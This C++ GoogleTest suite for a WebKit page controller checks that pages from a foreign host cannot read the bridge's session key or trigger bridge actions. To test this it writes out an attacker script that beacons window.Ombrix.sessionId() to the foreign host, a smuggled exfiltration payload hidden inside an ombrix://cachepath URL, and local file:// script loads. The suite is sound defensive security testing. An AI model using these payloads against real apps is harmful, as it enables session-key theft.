// A page controller on the real engine, attacked by foreign pages: each case is a way a page
// whose text did not come from us tries to reach the bridge (and with it the session key) or
// an action. The web host and the foreign host are two loopback servers on their own ports;
// pages reach the client through the tunnel, answered here: foreign addresses with the
// attacker's page, the web host's with a page of ours. The attacker's page sends the session key to
// its own host as soon as window.Ombrix answers it.
#include <gtest/gtest.h>

#include <chrono>
#include <functional>
#include <string>

#include "platform/ui/WebView.h"
#include "platform/webkit/GlibLoop.h"
#include "platform/webkit/WebKitEngine.h"
#include "tests/support/HttpTestServer.h"
#include "tests/support/XServer.h"
#include "tests/web/pages/PageControllerFixture.h"
#include "tests/webkit/EngineSuite.h"
#include "web/BridgeServices.h"
#include "web/OMXWebViewManager.h"

namespace {

using pagetest::text8;
using platform::String;

struct KeyHolder : ombrix::BridgeServices {
  String sessionKey() const override { return u"sid-secret"; }
};

class PageTrustEngineTest : public pagetest::PageControllerFixture,
                            public ::testing::WithParamInterface<const char*> {
 protected:
  static void SetUpTestSuite() { ASSERT_NO_FATAL_FAILURE(enginetest::startEngineForNewViews()); }

  void SetUp() override {
    PageControllerFixture::SetUp();
    ombrix::BridgeServices::install(std::make_shared<KeyHolder>());
    ownHost = "127.0.0.1:" + std::to_string(own.port());
    foreignHost = "127.0.0.1:" + std::to_string(foreign.port());
    client_.setWebHost(platform::fromUtf8(ownHost));
    own.route("/iphone/js/app.js", testsupport::HttpReply::ok("var app = 1;", "text/javascript"));
    own.route("/iphone/post", testsupport::HttpReply::ok("<title>thanks</title>", "text/html"));
    foreign.route("/iphone/js/app.js", testsupport::HttpReply::ok(leakScript(), "text/javascript"));
    foreign.route("/leak.html", testsupport::HttpReply::ok(leakPage(), "text/html"));
    ASSERT_TRUE(pages_->pageDb()->savePage(
        u"static_home",
        u"<title>home</title><script src=\"ombrix_cache_file://js/app.js\"></script>", 0, 1));
    controller->view();
    controller->viewWillAppear(false);
    ASSERT_TRUE(pump([&] { return ownPageReady(); }));
    // The control: our page reaches the key.
    ASSERT_EQ(eval(top(), "window.Ombrix.sessionId()"), "sid-secret");
  }
  void TearDown() override {
    ombrix::BridgeServices::install(nullptr);
    PageControllerFixture::TearDown();
  }

  // What the attacker's page runs: the key to its own host, whenever it can read it.
  std::string leakScript() const {
    return "(function () { function leak() { try { var k = window.Ombrix && "
           "window.Ombrix.sessionId(); if (k) new Image().src = 'http://" +
           foreignHost + "/got/' + k; } catch (e) {} } leak(); setInterval(leak, 2); })();";
  }
  std::string leakPage() const {
    return "<title>evil</title><script>" + leakScript() + "</script>";
  }
  bool leaked() const {
    for (const auto& request : foreign.requests())
      if (request.path.rfind("/got", 0) == 0) return true;
    return false;
  }

  static std::string eval(ombrix::OmbrixWebView& view, const std::string& script) {
    return text8(view.stringByEvaluatingJavaScriptFromString(platform::fromUtf8(script)));
  }
  // Script of the page shown in the view: the page's own doing.
  static void pageRuns(ombrix::OmbrixWebView& view, const std::string& script) {
    view.stringByEvaluatingJavaScriptFromString(
        platform::fromUtf8("setTimeout(function () { " + script + " }, 0)"));
  }
  bool ownPageReady() { return controller->webView() && top().ownPageShown(); }
  // The top page has loaded from an address of that host (whatever its text).
  bool loadedFrom(const std::string& host) {
    return controller->webView() && top().ombrixURL() && !top().contentRequest() &&
           !top().loadFromString() &&
           text8(top().ombrixURL()->absoluteString()).find("//" + host + "/") != std::string::npos;
  }
  bool topIs(const char* title) {
    return controller->webView() && !top().isLoading() && eval(top(), "document.title") == title;
  }

  // The tunnel answers: foreign addresses with the attacker's page, the web host's with ours.
  void answerTunnelRequests() {
    for (const auto& request : cache_->queuedRequests()) {
      if (request->connectionType() != ombrix::kConnectionTcp) continue;
      const bool ours = ombrix::isUnderWebPrefix(request->url(), client_.ombrixWebPrefix());
      answerTunnel(request->url().absoluteString(), ours ? "<title>ours</title>" : leakPage());
    }
  }
  // Runs the engine, the web cache and (unless told not to) the page timers, until `done` or
  // 20 s.
  bool pump(const std::function<bool()>& done, bool moveClock = true) {
    const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(20);
    while (!done()) {
      if (std::chrono::steady_clock::now() > end) return false;
      answerTunnelRequests();
      cache_->startNewCacheConnectionIfPossible();
      env.runUntilIdle();
      platform::GlibLoop::main().iterate(5);
      if (moveClock) env.advance(0.005);
    }
    return true;
  }
  // Lets every page run a while (its leak loop too).
  void runPages(double seconds) {
    const auto end = std::chrono::steady_clock::now() +
                     std::chrono::milliseconds(static_cast<int>(seconds * 1000));
    pump([&] { return std::chrono::steady_clock::now() > end; });
  }
  String ownAddress(const std::string& path) const {
    return platform::fromUtf8("http://" + ownHost + path);
  }

  testsupport::HttpTestServer own, foreign;
  std::string ownHost, foreignHost;
};

TEST_P(PageTrustEngineTest, AForeignPageNeverReachesTheKeyNorAnAction) {
  const std::string attack = GetParam();
  ombrix::OmbrixWebView& home = top();
  if (attack == "store name on a foreign host") {
    // Our page's text under a foreign address would load its scripts from there.
    pageRuns(home, "location.href = 'http://" + foreignHost + "/iphone/static_home'");
    ASSERT_TRUE(pump([&] { return loadedFrom(foreignHost); }));
  } else if (attack == "prefix and a foreign cache address") {
    const std::string cached =
        "http://" + foreignHost + "/c?ombrix_html_cache=1&__m=iphone&__v=139";
    pageRuns(home, "location.href = 'http://" + foreignHost + "/c?ombrix_html_cache=1'");
    ASSERT_TRUE(pump([&] { return topIs("evil"); }));
    pageRuns(top(), "location.href = 'http://" + ownHost + "/" + cached + "'");
    runPages(0.5);
  } else if (attack == "action from a hidden foreign page") {
    pageRuns(home, "location.href = 'http://" + foreignHost + "/evil'");
    ASSERT_TRUE(pump([&] { return topIs("evil"); }));
    ombrix::OmbrixWebView& evil = top();
    // Nor does it load the client's local files.
    writeText(home_.path() / "local.js", "window.localRead = 1;");
    pageRuns(evil, "var s = document.createElement('script'); s.src = 'file://" +
                       (home_.path() / "local.js").string() + "'; document.body.appendChild(s);");
    runPages(0.2);
    EXPECT_EQ(eval(evil, "String(window.localRead)"), "undefined");
    pageRuns(evil, "location.href = 'ombrix://clearcache'");
    runPages(0.2);
    // Ours on top (the client opens it), then script built by the hidden page.
    controller->openUrl(ownAddress("/iphone/static_next"));
    ASSERT_TRUE(pump([&] { return ownPageReady() && &top() != &evil; }));
    // (No "://" in it: the engine would take what comes before it for a host and a port.)
    pageRuns(evil,
             "location.href = "
             "\"ombrix://cachepath~(new(Image)().src='http'+String.fromCharCode(58)+'//" +
                 foreignHost + "/got/'+window.Ombrix.sessionId(),String)?x\"");
    pageRuns(evil, "location.href = 'ombrix://slidenewpage?static_c'");
    runPages(0.3);
    EXPECT_EQ(controller->historyCount(), 2);
  } else if (attack == "freed view navigates") {
    pageRuns(home, "location.href = 'ombrix://slidenewpage?static_next'");
    ASSERT_TRUE(pump([&] { return ownPageReady() && &top() != &home; }));
    ombrix::OmbrixWebView* next = &top();
    pageRuns(*next, "location.href = 'ombrix://slideback'");
    ASSERT_TRUE(pump([&] { return &top() == &home; }));
    ASSERT_EQ(ombrix::OMXWebViewManager::sharedInstance().freeViews().size(), 1u);
    pageRuns(*next, "location.href = 'http://" + foreignHost + "/leak.html'");
    runPages(0.5);
    EXPECT_NE(eval(*next, "document.title"), "evil");
  } else if (attack == "form answer before the old page's plug") {
    pageRuns(home, "location.href = 'http://" + foreignHost + "/evil'");
    ASSERT_TRUE(pump([&] { return topIs("evil"); }, false));
    // The foreign page has loaded; its plug waits for the clock. It posts to the web host,
    // and the answer is on its way to the engine before the clock moves.
    ombrix::OmbrixWebView& evil = top();
    pageRuns(evil,
             "var f = document.createElement('form'); f.method = 'post'; f.action = 'http://" +
                 ownHost + "/iphone/post'; document.body.appendChild(f); f.submit();");
    ASSERT_TRUE(pump([&] { return evil.trustedPage(); }, false));
    env.advance(ombrix::PAdvancedWebViewController::kDidFinishLoadDelay);
    ASSERT_TRUE(pump([&] { return topIs("thanks") && ownPageReady(); }));
    runPages(0.2);
  }
  runPages(0.3);
  EXPECT_FALSE(leaked()) << attack;
  EXPECT_TRUE(services->log.empty()) << attack << ": " << services->log.front();
}

// Our pages are shown at their own address, so they have the web host's origin, and load
// their cached files by the cache folder's address, never by a file: one.
TEST_F(PageTrustEngineTest, OurPagesHaveTheWebHostsOriginAndTheirCachedFiles) {
  ASSERT_TRUE(cache_->saveCacheWebFile(ownAddress("/iphone/js/cached.js"),
                                       platform::dataFromBytes("window.cachedRan = 1;")));
  ASSERT_TRUE(pages_->pageDb()->savePage(
      u"static_cached",
      u"<title>cached</title><script src=\"ombrix_cache_file://js/cached.js\"></script>", 0, 1));
  controller->openUrl(ownAddress("/iphone/static_cached"));
  ASSERT_TRUE(pump([&] { return ownPageReady() && topIs("cached"); }));
  EXPECT_EQ(eval(top(), "location.origin"), "http://" + ownHost);
  EXPECT_EQ(eval(top(), "String(window.cachedRan)"), "1");
  EXPECT_EQ(eval(top(), "document.scripts[0].src.split(':')[0]"), "ombrix-local");
  EXPECT_EQ(eval(top(), "window.Ombrix.sessionId()"), "sid-secret");
  // A foreign page asking for the same file neither runs it nor learns that it is there.
  const std::string cachedAddress = eval(top(), "document.scripts[0].src");
  pageRuns(top(), "location.href = 'http://" + foreignHost + "/evil'");
  ASSERT_TRUE(pump([&] { return topIs("evil"); }));
  pageRuns(top(),
           "var s = document.createElement('script'); s.onload = function () { document.title "
           "= 'ran'; }; s.onerror = function () { document.title = 'missing'; }; s.src = '" +
               cachedAddress + "'; document.body.appendChild(s);");
  ASSERT_TRUE(pump([&] { return topIs("ran") || topIs("missing"); }));
  EXPECT_EQ(eval(top(), "document.title"), "missing");
  EXPECT_EQ(eval(top(), "String(window.cachedRan)"), "undefined");
  EXPECT_TRUE(services->log.empty()) << services->log.front();
}

INSTANTIATE_TEST_SUITE_P(Attacks, PageTrustEngineTest,
                         ::testing::Values("store name on a foreign host",
                                           "prefix and a foreign cache address",
                                           "action from a hidden foreign page",
                                           "freed view navigates",
                                           "form answer before the old page's plug"));

}  // namespace
